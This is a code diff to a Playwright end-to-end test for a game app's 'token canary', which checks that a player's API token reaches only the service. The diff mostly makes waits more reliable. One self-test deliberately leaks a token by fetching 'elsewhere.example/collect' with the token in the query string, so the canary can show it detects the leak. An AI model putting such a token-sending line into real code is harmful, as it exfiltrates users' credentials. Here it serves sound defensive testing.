@@ -2,7 +2,16 @@ import assert from 'node:assert/strict';
 import fs from 'node:fs';
 import path from 'node:path';
 import type { ConsoleMessage, Request } from 'playwright-core';
-import { closedGame, expectOnTop, flow, gameRow, type AppSession, type NewPlayer } from './harness';
+import {
+  closedGame,
+  eventually,
+  expectOnTop,
+  flow,
+  gameRow,
+  progressDialog,
+  type AppSession,
+  type NewPlayer,
+} from './harness';
 
 /**
  * The token canary: a player resets the password and signs in through the app, then walks
@@ -24,6 +33,8 @@ type Step = { screen: string; go(app: AppSession, player: NewPlayer): Promise<vo
 
 const game = 'Morning Star';
 const password = 'canary-pass-1';
+/** The canary player's balance until the wallet steps add money. */
+const balanceOnEntry = 500;
 
 async function heading(app: AppSession, name: string): Promise<void> {
   await app.page.getByRole('heading', { name, exact: true }).waitFor();
@@ -41,14 +52,23 @@ async function tab(app: AppSession, name: string): Promise<void> {
   await app.page.getByRole('tab', { name, exact: true }).tap();
 }
 
-/** Opens one of the entry screens from the play options, looks at it, and returns. */
+/**
+ * Opens one of the entry screens from the play options, waits for its balance, and goes back.
+ * Back first closes a dialog that is up, so it is pressed once none is; the play options count
+ * as reached once the entry screen is gone and their buttons are in the accessibility tree
+ * again (the screen beneath a stacked one stays drawn, hidden from it).
+ */
 function entryStep(way: 'Double' | 'Harup' | 'Crossing'): Step {
   return {
     screen: way,
     go: async (app) => {
       await app.press(`${game} ${way}`);
-      await app.see(/^Available Wallet Balance : /);
+      const balance = app.page.getByText(/^Available Wallet Balance : /);
+      await app.see(new RegExp(`^Available Wallet Balance : ${balanceOnEntry}$`));
+      await progressDialog(app.page).waitFor({ state: 'hidden' });
       await app.page.keyboard.press('Escape');
+      await balance.waitFor({ state: 'hidden' });
+      await app.button(`${game} ${way}`).waitFor();
       await app.see('Game Rate');
     },
   };
@@ -64,6 +84,7 @@ const steps: Step[] = [
       await app.page.getByText('Signup New Account', { exact: true }).tap();
       await app.see('CREATE ACCOUNT');
       await app.page.keyboard.press('Escape');
+      await app.page.getByText('CREATE ACCOUNT').waitFor({ state: 'hidden' });
       await app.see('LOGIN ACCOUNT');
     },
   },
@@ -257,7 +278,7 @@ function writeResults(results: object): void {
 flow(
   'the player’s tokens go nowhere but the service, and the release build prints nothing',
   async (app) => {
-    const player = await app.newPlayer({ name: 'Canary Player', balance: 500 });
+    const player = await app.newPlayer({ name: 'Canary Player', balance: balanceOnEntry });
     const traffic = watch(app);
     const tokens = new Set<string>([player.record.api_token]);
     const noteTokens = async () => {
@@ -313,10 +334,11 @@ flow('the canary notices a token in a page error, a foreign request and a body',
     await fetch(`http://elsewhere.example/collect?t=${leaked}`).catch(() => undefined);
     await fetch('/collect', { method: 'POST', body: JSON.stringify({ leaked }) });
   }, token);
-  await app.page.waitForTimeout(200);
-  assert.deepEqual((await tokenHits(app, traffic, [token])).sort(), [
-    'GET /collect',
-    'POST /collect',
-    'console or page error',
-  ]);
+  const expected = ['GET /collect', 'POST /collect', 'console or page error'];
+  let hits: string[] = [];
+  await eventually(async () => {
+    hits = (await tokenHits(app, traffic, [token])).sort();
+    return hits.length >= expected.length;
+  }, 'the three leaks seen');
+  assert.deepEqual(hits, expected);
 });
